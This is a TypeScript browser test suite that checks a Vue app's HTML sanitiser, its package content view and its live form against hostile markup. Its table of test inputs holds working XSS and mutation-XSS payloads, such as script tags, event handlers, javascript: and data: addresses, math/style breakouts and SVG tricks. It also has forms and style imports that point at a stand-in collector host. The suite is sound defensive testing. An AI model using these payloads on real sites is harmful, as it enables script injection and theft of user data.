// The content views in Chromium: the sanitiser against hostile markup (parsed by a real browser, where
// mutation XSS lives), the package HTML view's links and app actions, and the live evaluation form.
// The views are built with Vite into a small page of their own, served by the app's server; the last
// test drives the same markup through the built app's content tab screen.
import { cp, mkdtemp, readdir, readFile, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { dirname, join, resolve } from 'node:path';
import { fileURLToPath } from 'node:url';
import vue from '@vitejs/plugin-vue';
import type { Page } from 'playwright-core';
import { build, type Plugin } from 'vite';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { openPhone, screenshot, startApp, uncaughtErrors, type RunningApp } from './harness';

const root = resolve(dirname(fileURLToPath(import.meta.url)), '..');
const contentDir = join(root, 'src', 'ui', 'content');

/**
 * One recorded link operation: its name, then the arguments it was given, so tests can compare
 * whole calls in order.
 */
type Call = [name: string, ...args: unknown[]];

/**
 * The bridge between the tests and the page, put on the window by the page script. Whatever
 * crosses it through page.evaluate is serialised, so tests get copies and never the live objects.
 */
interface ContentViewsPage {
  sanitizePackageHtml(html: string, options: { packageBase: string; styleScope?: string }): string;
  sanitizeFormHtml(html: string, options?: { styleScope?: string }): string;
  /**
   * Replaces whatever view was mounted before and empties both records first, so each test sees
   * just the calls and submits made since its own mount.
   */
  mountPackageHtml(html: string, packageBase?: string): Promise<void>;
  mountLiveForm(html: string): Promise<void>;
  /**
   * Swaps the markup under the mounted view without unmounting it. The form data and the records
   * survive, which a fresh mount would clear.
   */
  setHtml(html: string): Promise<void>;
  setFormValue(name: string, value: unknown): Promise<void>;
  /**
   * A copy made through JSON: a field whose value is undefined is left out, and NaN would arrive
   * as null.
   */
  formData(): Record<string, unknown>;
  /**
   * Emptied in place by setting its length to 0, so this property keeps pointing at the array the
   * operations write to.
   */
  calls: Call[];
  submits: { valid: boolean }[];
}

declare global {
  interface Window {
    contentViews: ContentViewsPage;
    /**
     * The mark the hostile fragments try to set. As long as it is undefined, none of their scripts
     * or handlers has run.
     */
    __xss?: unknown;
  }
}

/**
 * Names a module that exists only as the string below; harnessPlugin answers for it, so no entry
 * file has to be written to disk.
 */
const HARNESS_ID = 'virtual:content-views-page';

// The page's script: the real views and sanitiser, with link operations that only record their calls.
const harnessSource = `
import { createApp, h, nextTick, reactive } from 'vue';
import PackageHtml from ${JSON.stringify(join(contentDir, 'PackageHtml.vue'))};
import LiveForm from ${JSON.stringify(join(contentDir, 'LiveForm.vue'))};
import { sanitizeFormHtml, sanitizePackageHtml } from ${JSON.stringify(join(contentDir, 'sanitize.ts'))};

const view = reactive({ html: '' });
const calls = [];
const submits = [];
let formData = reactive({});
let app;
const record = (name) => (...args) => { calls.push([name, ...args]); };
const actions = {
  goToItem: record('goToItem'),
  openLink: record('openLink'),
  openLinkExternal: record('openLinkExternal'),
  downloadRemoteFile: record('downloadRemoteFile'),
};

async function mount(render, html) {
  app?.unmount();
  calls.length = 0;
  submits.length = 0;
  view.html = html;
  app = createApp({ render });
  app.mount('#view');
  await nextTick();
}

window.contentViews = {
  sanitizePackageHtml: (html, options) => sanitizePackageHtml(window, html, options),
  sanitizeFormHtml: (html, options) => sanitizeFormHtml(window, html, options),
  calls,
  submits,
  mountPackageHtml: (html, packageBase = '') =>
    mount(() => h(PackageHtml, { html: view.html, packageBase, actions }), html),
  mountLiveForm(html) {
    formData = reactive({});
    return mount(() => h(LiveForm, { html: view.html, formData, onSubmit: (result) => submits.push(result) }), html);
  },
  async setHtml(html) {
    view.html = html;
    await nextTick();
  },
  async setFormValue(name, value) {
    formData[name] = value;
    await nextTick();
  },
  formData: () => JSON.parse(JSON.stringify(formData)),
};
`;

/**
 * Serves harnessSource to Vite as if it were a file. The null character in front of the resolved
 * id is Rollup's convention for virtual modules and keeps other plugins from looking for it on
 * disk.
 */
const harnessPlugin: Plugin = {
  name: 'content-views-page',
  // Library mode hands the entry over as a path below the root.
  resolveId: (id) => (id.endsWith(HARNESS_ID) ? `\0${HARNESS_ID}` : undefined),
  // Answers only for the prefixed id that resolveId gave out; undefined leaves other modules to
  // Vite.
  load: (id) => (id === `\0${HARNESS_ID}` ? harnessSource : undefined),
};

/**
 * Bundles the page script with the real views into one classic script and writes an index.html
 * around it. The app's own Vite configuration is left out, so the plugins must be named here.
 * NODE_ENV is defined by hand because library mode leaves `process.env.NODE_ENV` in the code, and
 * a browser has no `process`.
 */
async function buildPage(outDir: string): Promise<void> {
  await build({
    configFile: false,
    root,
    logLevel: 'warn',
    plugins: [vue(), harnessPlugin],
    define: { 'process.env.NODE_ENV': JSON.stringify('production') },
    build: {
      outDir,
      emptyOutDir: false,
      minify: false,
      target: 'es2022',
      lib: { entry: HARNESS_ID, formats: ['iife'], name: 'ContentViewsPage', fileName: () => 'harness.js' },
    },
  });
  // The names of the style sheets are the build's choice, so they are read from the output
  // directory after the build and linked from there.
  const styles = (await readdir(outDir)).filter((name) => name.endsWith('.css'));
  await writeFile(
    join(outDir, 'index.html'),
    `<!doctype html><html><head><meta charset="utf-8"><title>Content views</title>` +
      styles.map((name) => `<link rel="stylesheet" href="${name}">`).join('') +
      `</head><body><div id="view"></div><script src="harness.js"></script></body></html>`,
  );
}

/**
 * Everything in a piece of markup, parsed as the browser parses it, that could run a script or leave the
 * page: script-capable elements, handlers, and addresses that are not plain web, relative or mail ones.
 */
function findDanger(page: Page, html: string): Promise<string[]> {
  // The callback runs in the browser and cannot reach anything from this file, so its list and
  // patterns are inside it and the markup comes in as an argument. An empty result means nothing
  // was found; otherwise each entry names what was.
  return page.evaluate((markup) => {
    const found: string[] = [];
    // Content of a template is inert: parsing it here runs no script and loads no image. Parsing
    // the sanitised text a second time matters, because markup can take another shape when a
    // browser reads it again.
    const holder = document.createElement('template');
    holder.innerHTML = markup;
    const risky = 'script, iframe, frame, frameset, object, embed, applet, svg, math, base, meta, link, form, input, button, textarea, select, template, noscript, portal';
    // The query does not look inside a nested template's own content, so `template` is itself on
    // the list of elements to report.
    for (const element of holder.content.querySelectorAll('*')) {
      if (element.matches(risky)) found.push(`<${element.localName}>`);
      for (const attribute of element.attributes) {
        // Names are compared in small letters, and values also without spaces and control
        // characters, since browsers drop tabs and line breaks from addresses. "java", a tab and
        // "script:x" is thus tested as "javascript:x".
        const name = attribute.name.toLowerCase();
        // eslint-disable-next-line no-control-regex
        const value = attribute.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
        if (name.startsWith('on')) found.push(`${name} on <${element.localName}>`);
        // Reported whatever they hold: these send a form, load a document or name further image
        // addresses, and sanitised package markup has no use for them.
        if (['formaction', 'action', 'xlink:href', 'srcdoc', 'srcset'].includes(name)) found.push(name);
        // Tests the value of every attribute, not just href and src. Inline PNG, JPEG, GIF and
        // WebP images pass, while a data address with SVG is reported, because SVG can carry
        // scripts.
        if (/^(javascript|vbscript|data):/.test(value) && !/^data:image\/(png|jpeg|gif|webp);/.test(value)) {
          found.push(`${name}="${attribute.value}"`);
        }
        if (name === 'style' && /url\(|expression|import/i.test(attribute.value)) found.push(`style="${attribute.value}"`);
      }
      // A style element as such is no finding, since packages may bring their own rules. Only its
      // text is checked.
      if (element.localName === 'style' && /@import|javascript:|expression/i.test(element.textContent ?? '')) {
        found.push('<style> with an import or script');
      }
    }
    return found;
  }, html);
}

/**
 * One app and one page serve the suites up to the live form, so those tests depend on mounting
 * their own markup and not on a fresh page. The last suite starts an app of its own.
 */
let app: RunningApp;
let page: Page;
let pageDir: string;

beforeAll(async () => {
  pageDir = await mkdtemp(join(tmpdir(), 'content-views-'));
  // The page must be built before the server starts, as the server is given this directory in
  // place of the built app.
  await buildPage(pageDir);
  // The sample package's images come from public/, as they would from an organiser's package.
  app = await startApp({ appDir: pageDir, packageDir: join(root, 'public') });
  page = await openPhone(app.url);
  // The tests call window.contentViews directly, so none may start before the page script has set
  // it.
  await page.waitForFunction(() => window.contentViews !== undefined);
});

afterAll(async () => {
  await app?.stop();
  if (pageDir) await rm(pageDir, { recursive: true, force: true });
});

beforeEach(async () => {
  // Clears the mark, so that a script that ran in one test cannot make the next ones fail as well.
  await page.evaluate(() => delete window.__xss);
});

/**
 * Runs the real sanitiser in the browser and returns its text. The two arguments travel as one
 * array because page.evaluate passes a single value. No style scope is given, so style rules are
 * dropped on this path.
 */
const sanitize = (html: string, packageBase = '') =>
  page.evaluate(([markup, base]) => window.contentViews.sanitizePackageHtml(markup, { packageBase: base }), [html, packageBase] as const);

// Each fragment tries to run `window.__xss = 1` (or to leave the app); the sanitised text must hold nothing
// that could, and must keep what follows the attack where that is ordinary content.
const hostile: [name: string, html: string, kept?: string][] = [
  ['script element', '<script>window.__xss=1</script><p>after</p>', '<p>after</p>'],
  ['img onerror', '<img src=x onerror="window.__xss=1">'],
  ['javascript: link', '<a href="javascript:window.__xss=1">go</a>'],
  ['mixed-case scheme with entities', '<a href="&#x6A;a&#x76;aScRiPt&colon;window.__xss=1">go</a>'],
  ['scheme split by a tab and led by controls', '<a href="&#1; java&#x09;script:window.__xss=1">go</a>'],
  ['data: text link', '<a href="data:text/html,&lt;script&gt;window.__xss=1&lt;/script&gt;">go</a>'],
  ['svg with a script', '<svg><script>window.__xss=1</script></svg>'],
  ['svg onload', '<svg onload="window.__xss=1"></svg>'],
  ['svg xlink:href', '<svg><a xlink:href="javascript:window.__xss=1"><text x="0" y="10">go</text></a></svg>'],
  ['svg animate of href', '<svg><a><animate attributeName="href" to="javascript:window.__xss=1"/><text>go</text></a></svg>'],
  ['math mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">'],
  [
    'math style comment breakout',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__xss=1&gt;">',
  ],
  ['form and math nesting', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__xss=1>'],
  ['noscript title breakout', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>"></noscript>'],
  ['template content', '<template><img src=x onerror="window.__xss=1"></template><p>after</p>', '<p>after</p>'],
  ['iframes', '<iframe src="javascript:window.__xss=1"></iframe><iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
  ['object and embed', '<object data="javascript:window.__xss=1"></object><embed src="javascript:window.__xss=1">'],
  [
    'a form in package HTML',
    '<form action="https://collector.example/steal"><input name="card"><button formaction="javascript:window.__xss=1">Pay</button></form>',
  ],
  ['style attribute with a script url', '<div style="background:url(javascript:window.__xss=1)">box</div>', '<div>box</div>'],
  ['style block with an import', '<style>@import url(https://collector.example/x.css); p{color:red}</style><p>after</p>'],
  ['details ontoggle', '<details open ontoggle="window.__xss=1"><summary>more</summary></details>'],
  ['base, meta refresh and link', '<base href="javascript:/"><meta http-equiv="refresh" content="0;url=javascript:window.__xss=1"><link rel="stylesheet" href="https://collector.example/x.css">'],
  ['svg image source', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">'],
  ['srcset', '<img src="img/a.png" srcset="javascript:window.__xss=1 1x">'],
  ['unsafe action value', '<a data-open-link="javascript:window.__xss=1">go</a>'],
  ['web-looking route action with a script scheme', '<a data-go-to-item="javascript:window.__xss=1//http">go</a>'],
];

describe('package HTML sanitiser', () => {
  it.each(hostile)('%s', async (_name, html, kept) => {
    // Two questions for each fragment: does the result hold anything findDanger reports, and is
    // the ordinary content after the fragment still there? The second is asked only where the
    // table names a text to keep, so that an empty result cannot pass for those.
    const clean = await sanitize(html);
    expect(await findDanger(page, clean)).toEqual([]);
    if (kept !== undefined) expect(clean).toContain(kept);
  });

  it('marks links of unknown schemes unsafe and keeps the allowed ones', async () => {
    const schemes = {
      allowed: ['https://example.org/', 'http://example.org/', 'ftp://files.example.org/a', 'mailto:info@example.org',
        'tel:+15550100', 'geo:51.5,-0.12', 'file:///sdcard/guide.pdf', 'local:programme', '#venue'],
      unsafe: ['javascript:void(0)', 'vbscript:x', 'data:text/plain,hi', 'sms:+15550100', 'intent://x#Intent;end',
        'blob:https://example.org/1', 'tab:sponsors', 'chrome://settings'],
    };
    // The links keep the order of the two lists, so the results below can be matched by position,
    // even for unsafe links that have lost their href.
    const links = [...schemes.allowed, ...schemes.unsafe].map((href) => `<a href="${href}">x</a>`).join('');
    // Reads the href as written in the attribute, not the resolved property, so "#venue" is
    // compared as it stands.
    const result = await page.evaluate((markup) => {
      const holder = document.createElement('div');
      holder.innerHTML = window.contentViews.sanitizePackageHtml(markup, { packageBase: '' });
      return [...holder.querySelectorAll('a')].map((a) => ({
        href: a.getAttribute('href'),
        unsafe: a.hasAttribute('data-unsafe-link') && a.classList.contains('unsafe-link'),
      }));
    }, links);
    // An unsafe link stays in the text but loses its href and gets both the marker attribute and
    // the class. "tab:sponsors" is unsafe here as an href, although the same text is a valid value
    // for data-go-to-item.
    expect(result).toEqual([
      ...schemes.allowed.map((href) => ({ href, unsafe: false })),
      ...schemes.unsafe.map(() => ({ href: null, unsafe: true })),
    ]);
  });

  it('keeps only the four action attributes, as plain texts, and makes their elements focusable', async () => {
    const clean = await sanitize(
      '<a data-go-to-item="tab:sponsors" data-foo="x" data-bind="alert(1)" data-ng-click="x()">a</a>' +
        '<span data-open-link="https://example.org/a" data-toggle="modal">b</span>' +
        '<a data-open-link-external="https://example.org/b" data-v-123="">c</a>' +
        '<a href="https://example.org/doc.pdf" data-download="https://example.org/doc.pdf">d</a>' +
        '<button data-go-to-item="sessionsView:12">e</button>',
    );
    // Elements without an href get a tabindex and the link role, because a browser would not focus
    // them by itself. The fourth link has an href and needs neither. The button is not allowed in
    // package HTML: its text "e" stays and its action goes with the element.
    expect(clean).toBe(
      '<a data-go-to-item="tab:sponsors" tabindex="0" role="link">a</a>' +
        '<span data-open-link="https://example.org/a" tabindex="0" role="link">b</span>' +
        '<a data-open-link-external="https://example.org/b" tabindex="0" role="link">c</a>' +
        '<a href="https://example.org/doc.pdf" data-download="https://example.org/doc.pdf">d</a>' +
        'e',
    );
  });

  it('resolves package-relative image and link paths against the package base', async () => {
    // The base ends in a slash and paths are joined straight to it; "./img/brightwave27/a.png"
    // loses its "./" first. Web addresses, paths from the server's root, inline images and in-page
    // links must come out unchanged.
    const base = 'https://cdn.example.org/packages/brightwave27/';
    const clean = await sanitize(
      '<img src="img/brightwave27/venue_map.png" alt="map"><img src="./img/brightwave27/a.png" alt="">' +
        '<img src="https://images.example.org/b.jpg" alt=""><img src="/static/c.png" alt="">' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" alt=""><a href="./docs/guide.pdf">guide</a><a href="#hotels">hotels</a>',
      base,
    );
    expect(clean).toBe(
      `<img src="${base}img/brightwave27/venue_map.png" alt="map"><img src="${base}img/brightwave27/a.png" alt="">` +
        '<img src="https://images.example.org/b.jpg" alt=""><img src="/static/c.png" alt="">' +
        `<img src="data:image/png;base64,iVBORw0KGgo=" alt=""><a href="${base}docs/guide.pdf">guide</a><a href="#hotels">hotels</a>`,
    );
  });

  it("keeps the sample tab's own style block, scoped to its view, and prefixes ids so they cannot clash with the app's", async () => {
    const markup = '<style>.grid{display:flex}</style><h2 id="main-content">Sponsors</h2><p id="location">x</p>';
    const clean = await page.evaluate((html) => window.contentViews.sanitizePackageHtml(html, { packageBase: '', styleScope: 'tab' }), markup);
    // With a scope, ".grid" becomes a rule that applies only below the element carrying that
    // scope. The ids are prefixed because a browser also offers elements by id as properties of
    // the window, where names such as "location" could collide, and "main-content" could match an
    // element of the app.
    expect(clean).toBe('<style>[data-style-scope="tab"] .grid{display:flex}</style><h2 id="user-content-main-content">Sponsors</h2><p id="user-content-location">x</p>');
    // Without a view to scope them to, style rules go.
    expect(await sanitize(markup)).toBe('<style></style><h2 id="user-content-main-content">Sponsors</h2><p id="user-content-location">x</p>');
  });

  it('marks a route action that reads as a script or data address unsafe, and keeps route links', async () => {
    // Judged after the same kind of folding a browser does: capitals, a leading space, a tab or a
    // null character inside the scheme must not let a value through. Routes with a colon, such as
    // "sessionsView:158900002", have to stay usable.
    const values = {
      unsafe: ['javascript:window.__xss=1', 'JavaScript:void(0)', ' java\tscript:x', 'vbscript:x', 'data:text/html,x', 'blob:x', 'java\u0000script:x'],
      kept: ['sessions', 'favorites', 'tab:venue', 'sessionsView:158900002', 'speakersView:7', 'https://example.org/a', 'img/brightwave27/a.png'],
    };
    // The tab and the null character are written as character references so that they reach the
    // HTML parser. It turns a reference to null into the replacement character U+FFFD, so that is
    // what the sanitiser sees in the last unsafe value.
    const result = await page.evaluate((list) => {
      const holder = document.createElement('div');
      holder.innerHTML = window.contentViews.sanitizePackageHtml(
        list.map((value) => `<a data-go-to-item="${value.replace(/\t/g, '&#9;').split('\u0000').join('&#0;')}">x</a>`).join(''),
        { packageBase: '' },
      );
      return [...holder.querySelectorAll('a')].map((a) => ({
        action: a.getAttribute('data-go-to-item'),
        unsafe: a.hasAttribute('data-unsafe-link') && a.classList.contains('unsafe-link'),
      }));
    }, [...values.unsafe, ...values.kept]);
    // Kept values come back exactly as given, including the relative image path, and an unsafe one
    // loses the attribute altogether and is marked like an unsafe href.
    expect(result).toEqual([
      ...values.unsafe.map(() => ({ action: null, unsafe: true })),
      ...values.kept.map((action) => ({ action, unsafe: false })),
    ]);
  });
});

/**
 * Read from the sample package at run time, so the view is tested with the markup the app shows.
 * It relies on that package having a tab with the id "sponsors".
 */
const sponsorTab = async () => {
  const tabs = JSON.parse(await readFile(join(root, 'public', 'data', 'brightwave27', 'tabs.json'), 'utf8')) as { id: string; content: string }[];
  return tabs.find((tab) => tab.id === 'sponsors')!.content;
};

describe('package HTML view', () => {
  it('renders the hostile fragments without running anything, even when their links are clicked', async () => {
    // The fragments are joined into one text, so those with unclosed elements also change how the
    // browser reads the ones after them, a case the single tests above do not cover.
    await page.evaluate((html) => window.contentViews.mountPackageHtml(html), hostile.map(([, html]) => html).join('\n'));
    // The event is dispatched directly because a real click would wait for the link to be visible
    // and uncovered, which odd markup may never allow.
    for (const link of await page.locator('#view a, #view [role=link]').all()) await link.dispatchEvent('click');
    // Nothing may run or navigate after the clicks: a moment for it to show.
    await page.waitForTimeout(300);
    // Three ways to notice a leak: a script that ran, a changed address, and a link operation
    // called with an unsafe value. The list of calls must be empty, so clicking an unsafe link
    // does nothing at all.
    expect(await page.evaluate(() => window.__xss)).toBeUndefined();
    expect(await page.evaluate(() => location.href)).toBe(app.url);
    expect(await page.evaluate(() => window.contentViews.calls)).toEqual([]);
    expect(uncaughtErrors(page)).toEqual([]);
  });

  it("follows the sample tab's actions through the link operations and shows its package images", async () => {
    await page.evaluate((html) => window.contentViews.mountPackageHtml(html), await sponsorTab());
    const logo = page.locator('#view img[alt="Glimmerstone Networks"]');
    await logo.waitFor();
    // `complete` also turns true when an image fails to load, so it only ends the wait. The
    // natural width, which is 0 for a broken image, is what shows that the picture came from the
    // package.
    await page.waitForFunction(() => {
      const img = document.querySelector<HTMLImageElement>('#view img[alt="Glimmerstone Networks"]');
      return img?.complete;
    });
    expect(await logo.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    await screenshot(page, 'content-views-sponsors');

    // The click lands on the image inside the action element, so this also checks that the view
    // finds the action from a child of the link.
    await logo.click();
    await page.getByText('Browse the programme').click();
    await page.getByText('Become a sponsor in 2028').click();
    await page.getByText('Download the sponsor guide (PDF)').click();
    expect(await page.evaluate(() => window.contentViews.calls)).toEqual([
      ['openLink', 'https://example.org/sponsors/glimmerstone-networks'],
      ['goToItem', 'sessions'],
      ['openLinkExternal', 'https://example.org/brightwave/sponsorship'],
      ['downloadRemoteFile', 'https://example.org/docs/brightwave27-sponsor-guide.pdf'],
    ]);
    expect(await page.evaluate(() => location.href)).toBe(app.url);
  });

  it('opens web and package links in the in-app browser, leaves mail links to the device, keeps in-page links on the page and ignores unsafe ones', async () => {
    await page.evaluate(
      (html) => window.contentViews.mountPackageHtml(html),
      '<p><a href="https://example.org/news">news</a> <a href="img/brightwave27/venue_map.png">map</a> ' +
        '<a href="javascript:window.__xss=1">bad</a> <a href="mailto:info@example.org">mail</a> <a href="#hotels">hotels</a></p>' +
        '<h3 id="hotels">Partner hotels</h3>',
    );
    await page.getByText('news', { exact: true }).click();
    await page.getByText('map', { exact: true }).click();
    await page.getByText('bad', { exact: true }).click();
    // A place on the page: the app's own address (its route) must not change.
    await page.getByText('hotels', { exact: true }).click();
    // The test's listener sits on the document, where the bubbling click arrives after it has
    // passed the view, so defaultPrevented tells what the view did. dispatchEvent is synchronous,
    // so the value is set before it is returned; the event must be cancelable or the test could
    // not stop the mail program.
    const mailPrevented = await page.getByText('mail', { exact: true }).evaluate((link) => {
      // The view must leave a mail link to the browser; the test itself stops it from opening a mail program.
      let prevented: boolean | undefined;
      document.addEventListener('click', (event) => {
        prevented = event.defaultPrevented;
        event.preventDefault();
      }, { once: true });
      link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      return prevented;
    });
    // Exactly false, as undefined would mean that the listener never saw the click.
    expect(mailPrevented).toBe(false);
    // Plain web links go through goToItem, and the relative one arrives as a full address below
    // app.url. The unsafe, in-page and mail links leave no entry.
    expect(await page.evaluate(() => window.contentViews.calls)).toEqual([
      ['goToItem', 'https://example.org/news'],
      ['goToItem', `${app.url}img/brightwave27/venue_map.png`],
    ]);
    expect(await page.evaluate(() => location.href)).toBe(app.url);
    expect(await page.evaluate(() => window.__xss)).toBeUndefined();
  });

  it("applies the markup's own style rules inside the view only, and the live form's inside the form", async () => {
    // Rules that would hide the page or mark it if they escaped their view, beside ones for the view itself.
    const escapes =
      '<style>} body, #view ~ p {visibility:hidden!important} body::before{content:"ESCAPED";position:fixed} .x {</style>' +
      '<style>} @media all { p.outside { color: rgb(9, 9, 9) } } p{color:rgb(1, 2, 3)}</style>';
    const styles = () =>
      page.evaluate(() => {
        // The probe paragraph goes at the end of the body, after #view, where the escaping rule
        // "#view ~ p" could reach it. It is created once and found again on the second call, as
        // mounting only replaces what is in #view.
        const outside = document.querySelector<HTMLElement>('p.outside') ?? document.body.appendChild(Object.assign(document.createElement('p'), { className: 'outside', textContent: 'outside' }));
        const inside = document.querySelector('#view p, #view label')!;
        return {
          page: getComputedStyle(document.body).visibility,
          marker: getComputedStyle(document.body, '::before').content,
          outside: [getComputedStyle(outside).color, getComputedStyle(outside).visibility],
          inside: getComputedStyle(inside).color,
        };
      });
    // The colour inside proves that the markup's rules do apply, so the unchanged page outside
    // cannot be explained by rules that were simply dropped.
    await page.evaluate((html) => window.contentViews.mountPackageHtml(html), `${escapes}<p>inside</p>`);
    expect(await styles()).toEqual({ page: 'visible', marker: 'none', outside: ['rgb(0, 0, 0)', 'visible'], inside: 'rgb(1, 2, 3)' });

    // The form has labels and no paragraph, so the colour rule is turned to them. replace changes
    // only the first "p{", which is that rule: the other selectors have a space before the brace.
    await page.evaluate((html) => window.contentViews.mountLiveForm(html), `<form>${escapes.replace('p{', 'label{')}<label>Name <input name="n"></label></form>`);
    expect(await styles()).toEqual({ page: 'visible', marker: 'none', outside: ['rgb(0, 0, 0)', 'visible'], inside: 'rgb(1, 2, 3)' });
  });

  it('reaches action links with the keyboard and follows them with Enter', async () => {
    await page.evaluate(
      (html) => window.contentViews.mountPackageHtml(html),
      '<p><a data-go-to-item="tab:venue">Venue</a> <span data-open-link="https://example.org/map">Map</span> <a href="https://example.org/faq">FAQ</a></p>',
    );
    // Takes the focus away from whatever an earlier test left it on, so that the first Tab enters
    // the view from the start.
    await page.evaluate(() => (document.activeElement as HTMLElement | null)?.blur());
    // Three kinds of link in page order: an action without href, a span and a plain link. The
    // first two depend on the tabindex the sanitiser adds and on the view answering Enter, while
    // the browser itself turns Enter on the third into a click.
    for (const expected of ['Venue', 'Map', 'FAQ']) {
      await page.keyboard.press('Tab');
      expect(await page.evaluate(() => document.activeElement?.textContent)).toBe(expected);
      await page.keyboard.press('Enter');
    }
    expect(await page.evaluate(() => window.contentViews.calls)).toEqual([
      ['goToItem', 'tab:venue'],
      ['openLink', 'https://example.org/map'],
      ['goToItem', 'https://example.org/faq'],
    ]);
  });
});

// An evaluation form as a backend might send it, with attacks mixed in.
const evaluationForm = `
<form action="https://collector.example/evaluate" method="post" target="_top" onsubmit="window.__xss=1">
  <script>window.__xss=2</script>
  <input type="hidden" name="sessionRef" value="S-12">
  <label>Overall <select name="overall" required><option value="">Choose</option>
    <option value="1">1</option><option value="2">2</option><option value="3">3</option><option value="4">4</option><option value="5">5</option>
  </select></label>
  <fieldset><legend>Pace</legend>
    <label><input type="radio" name="pace" value="slow" required> slow</label>
    <label><input type="radio" name="pace" value="right"> right</label>
    <label><input type="radio" name="pace" value="fast"> fast</label>
  </fieldset>
  <label><input type="checkbox" name="recommend"> I would recommend it</label>
  <label><input type="checkbox" name="topics" value="ux"> UX</label>
  <label><input type="checkbox" name="topics" value="data" checked> Data</label>
  <label>People in the room <input type="number" name="attendees" min="1" max="500" onfocus="window.__xss=3" autofocus></label>
  <textarea name="title" placeholder="Comments" onblur="window.__xss=4"></textarea>
  <input type="file" name="upload">
  <input name="checkValidity" value="shadow">
  <img src=x onerror="window.__xss=5">
  <a href="javascript:window.__xss=6">help</a>
  <button type="submit" formaction="javascript:window.__xss=7" formtarget="_top">Send</button>
</form>`;

describe('live form', () => {
  const formData = () => page.evaluate(() => window.contentViews.formData());
  const submits = () => page.evaluate(() => window.contentViews.submits);
  // Uses a real click, so the browser's own submit and validity steps take place.
  const send = () => page.getByRole('button', { name: 'Send' }).click();

  it('keeps the controls and strips every script, handler and address', async () => {
    const clean = await page.evaluate((html) => window.contentViews.sanitizeFormHtml(html), evaluationForm);
    // In the pattern "^" belongs to "on" alone; the other words match anywhere in a name, so
    // formaction and formtarget are found as well. The count beside it includes every element that
    // still has an href.
    const danger = await page.evaluate((markup) => {
      const holder = document.createElement('template');
      holder.innerHTML = markup;
      const attributes = [...holder.content.querySelectorAll('*')].flatMap((element) =>
        [...element.attributes].map((attribute) => attribute.name),
      );
      return {
        scripts: holder.content.querySelectorAll('script, a, [href]').length,
        attributes: [...new Set(attributes.filter((name) => /^on|action|method|target|autofocus/.test(name)))],
        fields: [...holder.content.querySelectorAll('[name]')].map((element) => [element.getAttribute('name'), element.getAttribute('type')]),
      };
    }, clean);
    expect(danger.scripts).toBe(0);
    expect(danger.attributes).toEqual([]);
    // Fields in document order, each radio button and checkbox by itself. A null type is a select,
    // a textarea or an input without a type; the file field has become such a plain input.
    expect(danger.fields).toEqual([
      ['sessionRef', 'hidden'], ['overall', null], ['pace', 'radio'], ['pace', 'radio'], ['pace', 'radio'],
      ['recommend', 'checkbox'], ['topics', 'checkbox'], ['topics', 'checkbox'], ['attendees', 'number'],
      ['title', null], ['upload', null], ['checkValidity', null],
    ]);
  });

  it('writes every field into formData by name and reports the validity on submit without submitting', async () => {
    await page.evaluate((html) => window.contentViews.mountLiveForm(html), evaluationForm);
    // The starting values show the rules: a single checkbox is a boolean, two of the same name
    // form a list of the checked values, and an empty number is null. "pace" is absent because no
    // radio button is chosen. The field called "checkValidity" hides the form's method of that
    // name, so the validity must be found without calling it on the form by that name.
    expect(await formData()).toEqual({
      sessionRef: 'S-12', overall: '', recommend: false, topics: ['data'], attendees: null, title: '', upload: '', checkValidity: 'shadow',
    });

    // Invalid because "overall" and "pace" are required and still empty. The refused form must
    // still report, so the view cannot rely on the browser's submit event alone.
    await send();
    expect(await submits()).toEqual([{ valid: false }]);

    await page.locator('select[name=overall]').selectOption('4');
    await page.getByLabel('right', { exact: true }).check();
    await page.getByLabel('I would recommend it', { exact: true }).check();
    await page.getByLabel('UX', { exact: true }).check();
    await page.getByLabel('Data', { exact: true }).uncheck();
    await page.locator('input[name=attendees]').fill('120');
    await page.locator('textarea[name=title]').fill('Clear and well paced');
    // The number field gives the number 120, while the select gives the text "4". "topics" has
    // gone from data to ux through one check and one uncheck.
    expect(await formData()).toEqual({
      sessionRef: 'S-12', overall: '4', pace: 'right', recommend: true, topics: ['ux'], attendees: 120,
      title: 'Clear and well paced', upload: '', checkValidity: 'shadow',
    });
    await send();
    // 900 is above the field's maximum of 500. Enter in the field sends the form without the
    // button, and that way must report the validity too.
    await page.locator('input[name=attendees]').fill('900');
    await page.locator('input[name=attendees]').press('Enter');
    expect(await submits()).toEqual([{ valid: false }, { valid: true }, { valid: false }]);
    // An invalid value is still written to the form data; the validity is reported beside it and
    // does not hold the value back.
    expect(await formData()).toMatchObject({ attendees: 900 });

    await page.locator('textarea[name=title]').blur();
    // Nothing may run or navigate on leaving the field: a moment for it to show.
    await page.waitForTimeout(200);
    expect(await page.evaluate(() => location.href)).toBe(app.url);
    expect(await page.evaluate(() => window.__xss)).toBeUndefined();
    expect(uncaughtErrors(page)).toEqual([]);
  });

  it('shows values set from outside and binds the new form when the markup changes', async () => {
    await page.evaluate((html) => window.contentViews.mountLiveForm(html), evaluationForm);
    await page.evaluate(() => window.contentViews.setFormValue('overall', '2'));
    expect(await page.locator('select[name=overall]').inputValue()).toBe('2');

    // The new markup has no form element around it and its button has no type, yet Send must still
    // report a submit. The form data is kept across the change, so the new "overall" field starts
    // with the value set for the old select.
    await page.evaluate(() =>
      window.contentViews.setHtml('<p>Second page</p><input name="overall" type="number" min="1" max="5"><input name="note" required><button>Send</button>'),
    );
    expect(await page.locator('input[name=overall]').inputValue()).toBe('2');
    await page.locator('input[name=note]').fill('more');
    // The old select held the text "2"; bound to a number field, the same value becomes the number
    // 2. Only part of the data is compared, since the other fields of the first form are not the
    // point here.
    expect(await formData()).toMatchObject({ overall: 2, note: 'more' });
    await send();
    // One entry in all, because the first form was never sent and setHtml does not clear the
    // record. It is valid: 2 lies between 1 and 5 and the required note is filled.
    expect(await submits()).toEqual([{ valid: true }]);
    expect(await page.evaluate(() => location.href)).toBe(app.url);
  });
});

